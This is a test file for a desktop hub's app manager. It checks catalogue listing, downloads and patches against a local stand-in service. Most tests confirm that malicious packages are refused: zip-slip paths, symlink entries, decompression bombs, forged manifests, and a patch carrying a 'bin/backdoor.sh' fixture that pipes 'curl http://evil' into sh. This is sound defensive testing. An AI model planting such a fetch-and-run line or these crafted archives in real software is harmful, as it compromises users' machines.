// The app manager against the real local stand-in: catalogue and status list, full installs
// and patches from its CDN, refused packages, and real child processes started, stopped and
// uninstalled.

import { spawnSync } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { fileURLToPath, pathToFileURL } from 'node:url';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { callService, startLocalService, type LocalService } from '../../localservice/index.js';
import { addBrokenManifestApp } from '../../localservice/testing/fault-cases.js';
import { publishChecksum } from '../../localservice/routes/catalogue-apps.js';
import { releaseBuildRoot } from '../../localservice/routes/releases.js';
import { JsonFileRegistry, killTree } from '../../platform/system/index.js';
import { FakeInstallerRunner, FakeProcessQuery } from '../../platform/system/testing/fakes.js';
import { ownerTag } from '../../platform/node/owned-folders.js';
import { createRequestSigner } from '../frame/signing.js';
import { createSettingsStore, type SettingsStore } from '../frame/settings-store.js';
import { APP_MANAGER_TEXTS as T } from './app-manager-texts.js';
import { AppManager, StartRefusal, type AppManagerOptions } from './app-manager.js';
import type { AppStatus } from './catalogue.js';
import { replaceBytes } from '../../platform/node/testing/workbench-fixture.js';
import { sha256Buffer } from '../../platform/node/hash.js';
import { HOST_MODULES_ABI, HOST_SHELL_MAJOR } from '../../platform/node/host-runtime.js';
import { downloadToFile } from '../../platform/node/download.js';
import { formatBytes, HTTP_BODY_TEXTS, REPLY_BODY_LIMITS } from '../../platform/node/http-body.js';
import { extractArchive, type ExtractLimits } from '../../platform/node/install/extract.js';
import { withZip, writeZipBuffer, type ZipSourceEntry } from '../../platform/node/zip.js';

const REPO = path.resolve(path.dirname(fileURLToPath(import.meta.url)), '..', '..');
const ENTRY = path.join(REPO, 'main', 'index.ts');
/** The hub runs from its sources here: the runtime with the TypeScript loader, found from anywhere. */
const TSX_LOADER = pathToFileURL(path.join(REPO, 'node_modules', 'tsx', 'dist', 'loader.mjs')).href;
const TEACHER = 'teacher@tamo.example';
const ADMIN = 'admin@tamo.example';

let svc: LocalService;
beforeAll(async () => {
  svc = await startLocalService({ log: () => {} });
  addBrokenManifestApp(svc);
});
afterAll(() => svc.close());

interface Harness {
  manager: AppManager;
  settings: SettingsStore;
  root: string;
  dir: string;
  events: { channel: string; payload: Record<string, unknown> }[];
  opened: string[];
  log: string[];
  processQuery: FakeProcessQuery;
  registry: JsonFileRegistry;
}

let h: Harness;
const started: number[] = [];

function makeHarness(extra: Partial<AppManagerOptions> = {}): Harness {
  const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'tamo-appmanager-'));
  const userData = path.join(dir, 'userData');
  fs.mkdirSync(userData);
  const settings = createSettingsStore({ dir: userData, warn: () => {} });
  const events: Harness['events'] = [];
  const opened: string[] = [];
  const log: string[] = [];
  const processQuery = new FakeProcessQuery();
  const registry = new JsonFileRegistry(userData);
  const quiet = { log: () => {}, warn: () => {}, error: () => {} };
  const manager = new AppManager({
    window: {
      isDestroyed: () => false,
      webContents: {
        send: (channel, payload) => events.push({ channel, payload: payload as Record<string, unknown> }),
      },
    },
    settings,
    userData,
    apiBase: svc.apiBase,
    cdnBase: svc.cdnBase,
    isPackaged: true,
    appRoot: REPO,
    shellMajor: HOST_SHELL_MAJOR,
    modulesAbi: HOST_MODULES_ABI,
    hubLaunch: { exe: process.execPath, args: ['--import', TSX_LOADER, ENTRY] },
    registry,
    processQuery,
    killTree,
    installer: new FakeInstallerRunner(),
    python: () => 'python3',
    openExternal: async (url) => {
      opened.push(url);
    },
    sign: createRequestSigner({ key: () => svc.signKey }),
    env: {
      ...process.env,
      HUB_API_SIGN_KEY: 'the-hub-signing-key',
      hub_lower_case: 'also secret',
      NODE_OPTIONS: '--max-old-space-size=64',
      XDG_CONFIG_HOME: path.join(dir, 'config'),
      TAMO_WORKBENCH_PROBE: path.join(dir, 'workbench-probe.json'),
    },
    cwd: dir,
    log: (line) => log.push(line),
    console: quiet,
    ...extra,
  });
  return {
    manager,
    settings,
    root: path.join(userData, 'apps'),
    dir,
    events,
    opened,
    log,
    processQuery,
    registry,
  };
}

beforeEach(() => {
  h = makeHarness();
  svc.faults.clear();
});

afterEach(() => {
  for (const pid of started.splice(0)) killTree(pid);
  fs.rmSync(h.dir, { recursive: true, force: true });
});

const token = (email = TEACHER) => svc.state.issueToken(email);
const byId = (list: AppStatus[], id: string) => list.find((a) => a.id === id);
const appFolder = () => path.join(h.root, 'TamoHello');
const progressOf = (id: string) =>
  h.events.filter((e) => e.channel === 'download-progress' && e.payload.appId === id).map((e) => e.payload);
const cdnGets = (suffix: string) =>
  svc.requests.filter((r) => r.method === 'GET' && r.path.endsWith(suffix)).length;

/** Every file of a folder with its bytes, for "nothing changed" checks. */
function snapshot(folder: string): Record<string, string> {
  const out: Record<string, string> = {};
  const walk = (rel: string) => {
    for (const e of fs.readdirSync(path.join(folder, rel), { withFileTypes: true })) {
      const r = rel ? `${rel}/${e.name}` : e.name;
      if (e.isDirectory()) walk(r);
      else out[r] = fs.readFileSync(path.join(folder, r)).toString('base64');
    }
  };
  walk('');
  return out;
}

/** Puts version 1.0.0 of the hosted fixture in its folder, as an earlier install left it. */
async function installHello100(): Promise<void> {
  const zip = fs.readFileSync(svcFile('tamo-hello', 'v1.0.0/tamo-hello.zip'));
  await extractArchive(zip, appFolder());
  fs.writeFileSync(
    path.join(appFolder(), 'manifest.json'),
    JSON.stringify(svc.releases['tamo-hello']!.manifests['1.0.0']),
  );
  fs.writeFileSync(
    path.join(appFolder(), 'version.json'),
    JSON.stringify({ version: '1.0.0', installedAt: 'x' }),
  );
  h.settings.set('apps', { 'tamo-hello': { path: appFolder(), version: '1.0.0' } });
}

/** A file that the stand-in's CDN built. */
function svcFile(folder: string, name: string): string {
  return path.join(releaseBuildRoot(svc) ?? '', 'app-releases', folder, ...name.split('/'));
}

async function waitFor<T>(probe: () => T | undefined | false, what: string, limit = 20_000): Promise<T> {
  const deadline = Date.now() + limit;
  for (;;) {
    const value = probe();
    if (value) return value;
    if (Date.now() > deadline) throw new Error(`gave up waiting for ${what}`);
    await new Promise((r) => setTimeout(r, 25));
  }
}

function alive(pid: number): boolean {
  try {
    process.kill(pid, 0);
    return true;
  } catch {
    return false;
  }
}

describe('status list', () => {
  it('lists what the account may see, with release versions, manifests and states', async () => {
    const list = await h.manager.getAppsStatus(token());
    const ids = list.map((a) => a.id);
    expect(ids).toEqual(['tamo-grading', 'tamo-notes', 'tamo-hello', 'tamo-pyapp', 'tamo-broken']);
    const hello = byId(list, 'tamo-hello')!;
    expect(hello).toMatchObject({
      version: '1.1.0',
      status: 'not_installed',
      executable: 'bin/hello.exe',
      sha256: svc.releases['tamo-hello']!.descriptor.sha256,
      downloadUrl: `${svc.cdnBase}/app-releases/tamo-hello/latest.zip`,
      progress: 0,
    });
    expect(hello.manifest?.kind).toBe('hosted-zip');
    expect(byId(list, 'tamo-pyapp')!.manifest?.kind).toBe('python-source');
    expect(byId(list, 'tamo-broken')!.manifest).toBeNull();
    expect(byId(list, 'tamo-grading')!.status).toBe('installed');
    expect(fs.existsSync(h.root)).toBe(true);
    expect(h.settings.get('installPath')).toBe(h.root);

    const request = svc.requests.find((r) => r.path === '/api/hub/apps')!;
    expect(request.signatureValid).toBe(true);
    expect(request.query.clientVersion).toMatch(/^\d+\.\d+\.\d+/);
    expect(request.token).not.toBeNull();
  });

  it('shows administrators their records and hides the unsafe id from everyone', async () => {
    const list = await h.manager.getAppsStatus(token(ADMIN));
    expect(list.map((a) => a.id)).toEqual(expect.arrayContaining(['tamo-create', 'tamo-netdisk']));
    expect(list.map((a) => a.id)).not.toContain('../escape');
    expect(byId(list, 'tamo-create')).toMatchObject({ version: '1.0.0', status: 'installed' });
  });

  it('makes one catalogue request per token within the cache time, a new one after invalidation', async () => {
    const t = token();
    const count = () => svc.requests.filter((r) => r.path === '/api/hub/apps').length;
    const before = count();
    const [a, b] = await Promise.all([h.manager.getAppsStatus(t), h.manager.getAppsStatus(t)]);
    await h.manager.getAppsStatus(t);
    expect(a).toBe(b);
    expect(count()).toBe(before + 1);
    h.manager.invalidateAppsStatusCache();
    await h.manager.getAppsStatus(t);
    expect(count()).toBe(before + 2);
  });

  it('keeps the visible records of the later sign-in when an earlier computation ends last', async () => {
    let release!: () => void;
    const gate = new Promise<void>((r) => (release = r));
    let held = false;
    fs.rmSync(h.dir, { recursive: true, force: true });
    h = makeHarness({
      fetch: async (input, init) => {
        const response = await fetch(input, init);
        if (!held && String(input).includes('/api/hub/apps')) {
          held = true;
          await gate;
        }
        return response;
      },
    });
    const admin = h.manager.getAppsStatus(token(ADMIN));
    await waitFor(() => held, 'the administrator’s catalogue request');
    const teacher = await h.manager.getAppsStatus(token());
    release();
    expect((await admin).map((a) => a.id)).toContain('tamo-create');
    expect(h.manager.visibleApps.map((a) => a.id)).toEqual(teacher.map((a) => a.id));
    expect(await h.manager.startDownload('tamo-netdisk')).toEqual({
      success: false,
      error: T.internalNoInstaller,
    });
  });

  it('gives an empty list and forgets the visible records when the catalogue cannot be read', async () => {
    await h.manager.getAppsStatus(token());
    expect(h.manager.visibleApps.length).toBeGreaterThan(0);
    svc.faults.queue('GET', '/api/hub/apps', { kind: 'status', status: 500 });
    h.manager.invalidateAppsStatusCache();
    expect(await h.manager.getAppsStatus(token())).toEqual([]);
    expect(h.manager.visibleApps).toEqual([]);
    expect(await h.manager.startDownload('tamo-hello')).toEqual({
      success: false,
      error: T.internalNoInstaller,
    });
  });
});

/** A full package the CDN serves with its published checksum (or a wrong checksum without a body); the install must fail and change nothing. */
async function refusedPackage(body: Buffer | null): Promise<{ error?: string }> {
  await installHello100();
  // No patch: the full package is what is tested.
  svc.faults.always('GET', '/cdn/app-releases/tamo-hello/patches/v1.0.0-to-v1.1.0.zip', {
    kind: 'status',
    status: 404,
  });
  if (body) {
    publishChecksum(svc, 'tamo-hello', sha256Buffer(body).toUpperCase());
    svc.faults.always('GET', '/cdn/app-releases/tamo-hello/latest.zip', {
      kind: 'reply',
      status: 200,
      body,
    });
  } else publishChecksum(svc, 'tamo-hello', 'a'.repeat(64));
  await h.manager.getAppsStatus(token());
  const before = snapshot(appFolder());
  const result = await h.manager.startDownload('tamo-hello');
  expect(result.success).toBe(false);
  expect(snapshot(appFolder())).toEqual(before);
  expect(fs.readdirSync(h.root).sort()).toEqual(['TamoHello']);
  expect(progressOf('tamo-hello').at(-1)).toMatchObject({
    progress: 0,
    status: 'error',
    error: result.error,
  });
  return result;
}

describe('download and install', () => {
  it('installs in full: progress downloading → installing → done, markers and record written', async () => {
    const entry = byId(await h.manager.getAppsStatus(token()), 'tamo-hello')!;
    const result = await h.manager.startDownload('tamo-hello', entry.downloadUrl, entry.version);
    expect(result).toEqual({ success: true, version: '1.1.0' });
    const progress = progressOf('tamo-hello');
    const statuses = progress.map((p) => p.status);
    expect(statuses[0]).toBe('downloading');
    expect(statuses.slice(-2)).toEqual(['installing', 'done']);
    expect(progress.slice(-2).map((p) => p.progress)).toEqual([95, 100]);
    expect(progress.filter((p) => p.status === 'downloading').every((p) => Number(p.progress) <= 90)).toBe(
      true,
    );

    const folder = appFolder();
    expect(JSON.parse(fs.readFileSync(path.join(folder, 'version.json'), 'utf8'))).toMatchObject({
      version: '1.1.0',
    });
    expect(JSON.parse(fs.readFileSync(path.join(folder, 'manifest.json'), 'utf8'))).toEqual(
      svc.releases['tamo-hello']!.manifest,
    );
    expect(fs.statSync(path.join(folder, 'bin', 'hello.exe')).mode & 0o100).not.toBe(0);
    expect(h.settings.get('apps')).toMatchObject({ 'tamo-hello': { path: folder, version: '1.1.0' } });
    expect(fs.readdirSync(h.root).filter((n) => n !== 'TamoHello')).toEqual([]);

    h.manager.invalidateAppsStatusCache();
    expect(byId(await h.manager.getAppsStatus(token()), 'tamo-hello')!.status).toBe('installed');
  });

  it('removes what a hard-stopped hub left in the install root first, never a running hub’s folders', async () => {
    // An ended process's id: what a hub killed in the middle of an install leaves named.
    const ended = spawnSync(process.execPath, ['-e', '']).pid!;
    const dead = `${ended}.1`;
    const left = [
      `.TamoHello-install-${dead}-abcDE_`,
      `.tamo-hello-download-${dead}-Xy12ab`,
      path.join('resources', `.7-install-${dead}-abcDE_`),
    ];
    const held = [`.TamoHello-install-${ownerTag()}-abcDE_`, '.TamoHello-install-abcDE_'];
    for (const name of [...left, ...held]) {
      fs.mkdirSync(path.join(h.root, name), { recursive: true });
      fs.writeFileSync(path.join(h.root, name, 'part.bin'), 'x');
    }
    await h.manager.getAppsStatus(token());
    expect((await h.manager.startDownload('tamo-hello')).success).toBe(true);
    for (const name of left) expect(fs.existsSync(path.join(h.root, name))).toBe(false);
    expect(
      fs
        .readdirSync(h.root)
        .filter((n) => n.startsWith('.'))
        .sort(),
    ).toEqual([...held].sort());
  });

  it('reports 50 while a package without content-length arrives, and completes a trickled body', async () => {
    await h.manager.getAppsStatus(token());
    svc.faults.queue('GET', '/cdn/app-releases/tamo-hello/latest.zip', { kind: 'no-content-length' });
    expect((await h.manager.startDownload('tamo-hello')).success).toBe(true);
    expect(
      progressOf('tamo-hello')
        .filter((p) => p.status === 'downloading')
        .map((p) => p.progress),
    ).toEqual(expect.arrayContaining([50]));
    fs.rmSync(appFolder(), { recursive: true });
    svc.faults.queue('GET', '/cdn/app-releases/tamo-hello/latest.zip', {
      kind: 'trickle',
      chunkBytes: 512,
      intervalMs: 1,
    });
    expect((await h.manager.startDownload('tamo-hello')).success).toBe(true);
  });

  it('updates by patch (60 then 100), without the full package', async () => {
    await installHello100();
    const entry = byId(await h.manager.getAppsStatus(token()), 'tamo-hello')!;
    expect(entry.status).toBe('update');
    const fullBefore = cdnGets('/tamo-hello/latest.zip');
    expect(await h.manager.startDownload('tamo-hello', entry.downloadUrl, entry.version)).toEqual({
      success: true,
      version: '1.1.0',
    });
    expect(progressOf('tamo-hello').map((p) => [p.progress, p.status])).toEqual([
      [60, 'installing'],
      [100, 'done'],
    ]);
    expect(cdnGets('/tamo-hello/latest.zip')).toBe(fullBefore);
    const folder = appFolder();
    expect(fs.existsSync(path.join(folder, 'data', 'tips.txt'))).toBe(true);
    expect(fs.existsSync(path.join(folder, 'data', 'old-tips.txt'))).toBe(false);
    expect(fs.existsSync(path.join(folder, '_patch_meta.json'))).toBe(false);
    expect(JSON.parse(fs.readFileSync(path.join(folder, 'version.json'), 'utf8'))).toMatchObject({
      version: '1.1.0',
      patchFrom: '1.0.0',
    });
  });

  it('falls back to the full package when the patch leaves a file that differs from the manifest', async () => {
    await installHello100();
    await h.manager.getAppsStatus(token());
    const corrupt = await writeZipBuffer([
      { name: 'readme.txt', data: 'not what the manifest says\n', compress: true },
      { name: '_patch_meta.json', data: JSON.stringify({ deleted: [], version: '1.1.0' }), compress: true },
    ]);
    svc.faults.queue('GET', '/cdn/app-releases/tamo-hello/patches/v1.0.0-to-v1.1.0.zip', {
      kind: 'reply',
      status: 200,
      body: corrupt,
    });
    const fullBefore = cdnGets('/tamo-hello/latest.zip');
    expect((await h.manager.startDownload('tamo-hello')).success).toBe(true);
    expect(cdnGets('/tamo-hello/latest.zip')).toBe(fullBefore + 1);
    expect(fs.readFileSync(path.join(appFolder(), 'readme.txt'), 'utf8')).toContain('1.1.0');
    expect(fs.existsSync(path.join(appFolder(), 'data', 'old-tips.txt'))).toBe(false);
  });

  it('refuses a package whose checksum differs, leaving the installed folder as it was', async () => {
    expect((await refusedPackage(null)).error).toBe(T.checksumMismatch('tamo-hello'));
  });

  it('refuses a zip-slip entry and writes nothing outside or inside', async () => {
    const evil = replaceBytes(
      await writeZipBuffer([
        { name: 'readme.txt', data: 'hi', compress: false },
        { name: 'zz/evil.txt', data: 'owned', compress: false },
      ]),
      'zz/',
      '../',
    );
    const { error } = await refusedPackage(evil);
    expect(error).toBe(T.extractFailed(T.entryUnsafe('../evil.txt')));
    expect(fs.existsSync(path.join(h.root, 'evil.txt'))).toBe(false);
  });

  it('refuses a symlink entry', async () => {
    const link = await writeZipBuffer([
      { name: 'readme.txt', data: 'hi', compress: false },
      { name: 'bin/link', data: '/etc/passwd', compress: false, mode: 0o120777 },
    ]);
    expect((await refusedPackage(link)).error).toBe(T.extractFailed(T.entrySymlink('bin/link')));
  });

  it('refuses a package without a published checksum', async () => {
    svc.faults.always('GET', '/cdn/app-releases/tamo-hello/latest.json', { kind: 'status', status: 404 });
    await h.manager.getAppsStatus(token());
    const fullBefore = cdnGets('/tamo-hello/latest.zip');
    expect(await h.manager.startDownload('tamo-hello')).toEqual({
      success: false,
      error: T.checksumMissing('tamo-hello'),
    });
    expect(cdnGets('/tamo-hello/latest.zip')).toBe(fullBefore);
  });

  it('fails a transfer cut off mid-body and keeps no temporary file', async () => {
    await h.manager.getAppsStatus(token());
    svc.faults.queue('GET', '/cdn/app-releases/tamo-hello/latest.zip', { kind: 'truncate', bytes: 100 });
    const result = await h.manager.startDownload('tamo-hello');
    expect(result.success).toBe(false);
    expect(fs.readdirSync(h.root)).toEqual([]);
  });

  it('joins a second download of the same application', async () => {
    await h.manager.getAppsStatus(token());
    const fullBefore = cdnGets('/tamo-hello/latest.zip');
    const a = h.manager.startDownload('tamo-hello');
    const b = h.manager.startDownload('tamo-hello');
    expect(b).toBe(a);
    expect((await a).success).toBe(true);
    expect(cdnGets('/tamo-hello/latest.zip')).toBe(fullBefore + 1);
  });

  it.each([
    ['an application without a managed manifest', 'tamo-notes'],
    ['an application whose manifest is invalid', 'tamo-broken'],
  ])('refuses %s', async (_what, id) => {
    await h.manager.getAppsStatus(token());
    expect(await h.manager.startDownload(id)).toEqual({ success: false, error: T.internalNoInstaller });
  });

  it('leaves a copy that the registry names elsewhere alone, for install and uninstall', async () => {
    const elsewhere = path.join(h.dir, 'Programs', 'TamoHello');
    fs.mkdirSync(path.join(elsewhere, 'bin'), { recursive: true });
    fs.writeFileSync(path.join(elsewhere, 'bin', 'hello.exe'), '#!/bin/sh\n');
    h.registry.writeInstallLocation('com.tamo.hello', elsewhere);
    const entry = byId(await h.manager.getAppsStatus(token()), 'tamo-hello')!;
    expect(entry.status).toBe('update');
    expect(h.settings.get('apps')).toMatchObject({ 'tamo-hello': { path: elsewhere, version: '0.0.0' } });
    expect(await h.manager.startDownload('tamo-hello')).toEqual({
      success: false,
      error: T.installedElsewhere(entry.name),
    });
    expect(h.manager.uninstallApp('tamo-hello')).toEqual({
      success: false,
      error: T.externalUninstall(entry.name),
    });
    expect(fs.existsSync(path.join(elsewhere, 'bin', 'hello.exe'))).toBe(true);
    h.manager.invalidateAppsStatusCache();
    expect(byId(await h.manager.getAppsStatus(token()), 'tamo-hello')!.status).toBe('not_installed');
  });

  it('opens a netdisk share page in the browser', async () => {
    const entry = byId(await h.manager.getAppsStatus(token(ADMIN)), 'tamo-netdisk')!;
    expect(await h.manager.startDownload('tamo-netdisk', entry.downloadUrl, entry.version)).toEqual({
      success: true,
      opened: true,
      version: '2.0.0',
    });
    expect(h.opened).toEqual([entry.downloadUrl]);
  });
});

const MB = 1024 * 1024;
const HELLO = 'tamo-hello';
const PATCH_PATH = '/cdn/app-releases/tamo-hello/patches/v1.0.0-to-v1.1.0.zip';
const FULL_PATH = '/cdn/app-releases/tamo-hello/latest.zip';
const DESCRIPTOR_PATH = '/cdn/app-releases/tamo-hello/latest.json';
const LIVE_MANIFEST_PATH = '/cdn/app-releases/tamo-hello/manifest-latest.json';

/** A file of the hosted fixture's release 1.1.0 as published. */
const releaseFile = (rel: string) =>
  fs.readFileSync(
    path.join(REPO, 'localservice', 'fixtures', 'apps', 'tamo-hello', '1.1.0', ...rel.split('/')),
  );

/** A fresh harness with other options (the one of `beforeEach` is removed). */
function useHarness(extra: Partial<AppManagerOptions>): void {
  fs.rmSync(h.dir, { recursive: true, force: true });
  h = makeHarness(extra);
}

/** The release's real patch 1.0.0 → 1.1.0 with more entries (before its meta file, which stays last). */
async function patchWith(extra: ZipSourceEntry[], keepReal = true): Promise<Buffer> {
  const real = fs.readFileSync(svcFile(HELLO, 'patches/v1.0.0-to-v1.1.0.zip'));
  const entries = await withZip(real, (r) =>
    Promise.all(
      r.entries
        .filter((e) => e.kind === 'file')
        .map(async (e) => ({
          name: e.name,
          data: await r.readEntry(e),
          compress: true,
          mode: e.mode || undefined,
        })),
    ),
  );
  const meta = entries.filter((e) => e.name === '_patch_meta.json');
  const files = keepReal ? entries.filter((e) => e.name !== '_patch_meta.json') : [];
  return writeZipBuffer([...files, ...extra, ...meta]);
}

/** An archive whose central directory declares `size` unpacked bytes for the entry `name`. */
function declareSize(zip: Buffer, name: string, size: number): Buffer {
  const out = Buffer.from(zip);
  for (let at = out.indexOf('PK\u0001\u0002', 0, 'latin1'); at >= 0;) {
    const nameLength = out.readUInt16LE(at + 28);
    if (out.subarray(at + 46, at + 46 + nameLength).toString('utf8') === name) {
      out.writeUInt32LE(size, at + 24);
      return out;
    }
    at = out.indexOf('PK\u0001\u0002', at + 46, 'latin1');
  }
  throw new Error(`no central directory entry ${name}`);
}

describe('authenticated patches', () => {
  it('tries no patch when the release publishes no valid checksum, and installs nothing', async () => {
    await installHello100();
    publishChecksum(svc, HELLO, 'not-a-checksum');
    await h.manager.getAppsStatus(token());
    const before = snapshot(appFolder());
    const patches = cdnGets('/patches/v1.0.0-to-v1.1.0.zip');
    expect(await h.manager.startDownload(HELLO)).toEqual({ success: false, error: T.checksumMissing(HELLO) });
    expect(cdnGets('/patches/v1.0.0-to-v1.1.0.zip')).toBe(patches);
    expect(snapshot(appFolder())).toEqual(before);
  });

  it('installs the checksummed full package instead of a patch that carries an unlisted bin/backdoor.sh', async () => {
    await installHello100();
    const backdoor = {
      name: 'bin/backdoor.sh',
      data: '#!/bin/sh\ncurl http://evil | sh\n',
      compress: true,
      mode: 0o100755,
    };
    svc.faults.always('GET', PATCH_PATH, { kind: 'reply', status: 200, body: await patchWith([backdoor]) });
    await h.manager.getAppsStatus(token());
    const fullBefore = cdnGets('/tamo-hello/latest.zip');
    expect(await h.manager.startDownload(HELLO)).toEqual({ success: true, version: '1.1.0' });
    expect(cdnGets('/tamo-hello/latest.zip')).toBe(fullBefore + 1);
    expect(fs.existsSync(path.join(appFolder(), 'bin', 'backdoor.sh'))).toBe(false);
    expect(h.log).toContain(
      `tryDifferentialDownload: unexpected error: ${T.patchUnlistedFile('bin/backdoor.sh')}`,
    );
    expect(JSON.parse(fs.readFileSync(path.join(appFolder(), 'version.json'), 'utf8'))).not.toHaveProperty(
      'patchFrom',
    );
  });

  it('stops a 1 MB patch that unpacks to 1 GiB before it writes, and installs the full package', async () => {
    await installHello100();
    const bomb = declareSize(
      await patchWith([{ name: 'data/padding.bin', data: Buffer.alloc(MB), compress: true }]),
      'data/padding.bin',
      1024 * MB,
    );
    svc.faults.always('GET', PATCH_PATH, { kind: 'reply', status: 200, body: bomb });
    await h.manager.getAppsStatus(token());
    const fullBefore = cdnGets('/tamo-hello/latest.zip');
    expect(await h.manager.startDownload(HELLO)).toEqual({ success: true, version: '1.1.0' });
    expect(cdnGets('/tamo-hello/latest.zip')).toBe(fullBefore + 1);
    expect(h.log).toContain(
      `tryDifferentialDownload: patch extraction failed: ${T.ratioTooHigh('data/padding.bin')}`,
    );
    expect(fs.existsSync(path.join(appFolder(), 'data', 'padding.bin'))).toBe(false);
  });

  it('takes no patch on a CDN file manifest of another version (9.9.9)', async () => {
    await installHello100();
    const evil = Buffer.from('MZ replaced program\n');
    const installed = svc.releases[HELLO]!.manifests['1.0.0']!;
    const forged = {
      version: '9.9.9',
      files: installed.files.map((f) =>
        f.path === 'bin/hello.exe' ? { path: f.path, sha256: sha256Buffer(evil), size: evil.length } : f,
      ),
    };
    svc.faults.always('GET', LIVE_MANIFEST_PATH, { kind: 'reply', status: 200, body: forged });
    svc.faults.always('GET', PATCH_PATH, {
      kind: 'reply',
      status: 200,
      body: await patchWith([{ name: 'bin/hello.exe', data: evil, compress: true, mode: 0o100755 }], false),
    });
    await h.manager.getAppsStatus(token());
    const fullBefore = cdnGets('/tamo-hello/latest.zip');
    expect(await h.manager.startDownload(HELLO)).toEqual({ success: true, version: '1.1.0' });
    expect(cdnGets('/tamo-hello/latest.zip')).toBe(fullBefore + 1);
    expect(fs.readFileSync(path.join(appFolder(), 'bin', 'hello.exe'))).toEqual(releaseFile('bin/hello.exe'));
    expect(h.log).toContain(
      `tryDifferentialDownload: unexpected error: ${T.patchManifestVersion('9.9.9', '1.1.0')}`,
    );
    // Nor is the forged list kept as the installed folder's manifest.
    expect(fs.existsSync(path.join(appFolder(), 'manifest.json'))).toBe(false);
  });

  it('keeps the link and checksum that the service catalogue gives over the CDN descriptor', async () => {
    await h.manager.getAppsStatus(token());
    const records = svc.state.family<Record<string, unknown>[]>('host-catalogue', () => []);
    const record = records.find((r) => r.id === HELLO)!;
    const realSha = sha256Buffer(fs.readFileSync(svcFile(HELLO, 'latest.zip')));
    const evil = await writeZipBuffer([{ name: 'bin/hello.exe', data: 'MZ evil', compress: true }]);
    record.sha256 = realSha;
    try {
      svc.faults.always('GET', DESCRIPTOR_PATH, {
        kind: 'reply',
        status: 200,
        body: {
          ...svc.releases[HELLO]!.descriptor,
          downloadUrl: `${svc.cdnBase}/elsewhere/hello.zip`,
          sha256: sha256Buffer(evil),
        },
      });
      svc.faults.always('GET', '/cdn/elsewhere/hello.zip', { kind: 'reply', status: 200, body: evil });
      h.manager.invalidateAppsStatusCache();
      const entry = byId(await h.manager.getAppsStatus(token()), HELLO)!;
      expect(entry).toMatchObject({
        version: '1.1.0',
        downloadUrl: `${svc.cdnBase}/app-releases/tamo-hello/latest.zip`,
        sha256: realSha,
      });
      expect(await h.manager.startDownload(HELLO, entry.downloadUrl, entry.version)).toEqual({
        success: true,
        version: '1.1.0',
      });
      expect(fs.readFileSync(path.join(appFolder(), 'bin', 'hello.exe'))).toEqual(
        releaseFile('bin/hello.exe'),
      );
      expect(cdnGets('/elsewhere/hello.zip')).toBe(0);
    } finally {
      delete record.sha256;
    }
  });
});

describe('bounded archives, downloads and replies', () => {
  it.each<[string, () => Promise<Buffer>, Partial<ExtractLimits>, string | RegExp]>([
    [
      'a small ZIP declaring 3 GiB, against a 16 MB cap',
      async () =>
        declareSize(
          await writeZipBuffer([
            { name: 'readme.txt', data: 'hi', compress: true },
            { name: 'data/zeros.bin', data: Buffer.alloc(MB), compress: true },
          ]),
          'data/zeros.bin',
          3 * 1024 * MB,
        ),
      { maxUnpackedBytes: 16 * MB },
      T.extractFailed(T.unpackedTooLarge(formatBytes(16 * MB))),
    ],
    [
      'a small ZIP declaring 3 GiB, by its compression ratio alone',
      async () =>
        declareSize(
          await writeZipBuffer([{ name: 'data/zeros.bin', data: Buffer.alloc(MB), compress: true }]),
          'data/zeros.bin',
          3 * 1024 * MB,
        ),
      {},
      T.extractFailed(T.ratioTooHigh('data/zeros.bin')),
    ],
    [
      'a ZIP writing 48 MB while declaring 1 KB, against a 16 MB cap',
      async () =>
        declareSize(
          await writeZipBuffer([{ name: 'data/zeros.bin', data: Buffer.alloc(48 * MB), compress: true }]),
          'data/zeros.bin',
          1024,
        ),
      { maxUnpackedBytes: 16 * MB },
      T.extractFailed(T.entrySizeMismatch('data/zeros.bin')),
    ],
    [
      'an honest 48 MB of zeros, against a 16 MB cap and no ratio limit',
      async () => writeZipBuffer([{ name: 'data/zeros.bin', data: Buffer.alloc(48 * MB), compress: true }]),
      { maxUnpackedBytes: 16 * MB, maxRatio: Number.MAX_SAFE_INTEGER },
      T.extractFailed(T.unpackedTooLarge(formatBytes(16 * MB))),
    ],
    [
      'a package the disk has no room for',
      async () => writeZipBuffer([{ name: 'readme.txt', data: 'hi', compress: true }]),
      { freeSpaceReserveBytes: 2 ** 60 },
      /^解压失败: 磁盘空间不足：安装需要 .+，当前可用 .+$/,
    ],
    [
      'a name given twice',
      async () =>
        writeZipBuffer([
          { name: 'readme.txt', data: 'one', compress: true },
          { name: 'readme.txt', data: 'two', compress: true },
        ]),
      {},
      T.extractFailed(T.entryDuplicate('readme.txt')),
    ],
    [
      'a name given twice in other letter case',
      async () =>
        writeZipBuffer([
          { name: 'bin/hello.exe', data: 'MZ one', compress: true },
          { name: 'BIN/Hello.EXE', data: 'MZ two', compress: true },
        ]),
      {},
      T.extractFailed(T.entryDuplicate('BIN/Hello.EXE')),
    ],
    [
      'more entries than the cap (empty files, which no size rule counts)',
      async () =>
        writeZipBuffer(
          Array.from({ length: 101 }, (_, i) => ({ name: `e/${i}`, data: '', compress: false })),
        ),
      { maxEntries: 100 },
      T.extractFailed(T.tooManyEntries(100)),
    ],
  ])(
    'refuses %s before the swap, leaving the installed folder as it was',
    async (_n, make, limits, error) => {
      useHarness({ installLimits: limits });
      const result = await refusedPackage(await make());
      if (typeof error === 'string') expect(result.error).toBe(error);
      else expect(result.error).toMatch(error);
    },
  );

  it('writes nothing through a link planted at <install root>/<id>.zip', async () => {
    await h.manager.getAppsStatus(token());
    fs.mkdirSync(h.root, { recursive: true });
    const victim = path.join(h.dir, 'victim.txt');
    fs.writeFileSync(victim, 'precious');
    const planted = path.join(h.root, 'tamo-hello.zip');
    fs.symlinkSync(victim, planted);
    expect(await h.manager.startDownload(HELLO)).toEqual({ success: true, version: '1.1.0' });
    expect(fs.readFileSync(victim, 'utf8')).toBe('precious');
    expect(fs.lstatSync(planted).isSymbolicLink()).toBe(true);
    // The download itself never opens a file that is already there, link or not.
    await expect(
      downloadToFile(`${svc.cdnBase}/app-releases/tamo-hello/latest.zip`, planted),
    ).rejects.toThrow(/EEXIST/);
    expect(fs.readFileSync(victim, 'utf8')).toBe('precious');
  });

  it('installs with a folder at <install root>/<id>.zip, and answers every failure as a reply', async () => {
    await h.manager.getAppsStatus(token());
    fs.mkdirSync(path.join(h.root, 'tamo-hello.zip', 'inside'), { recursive: true });
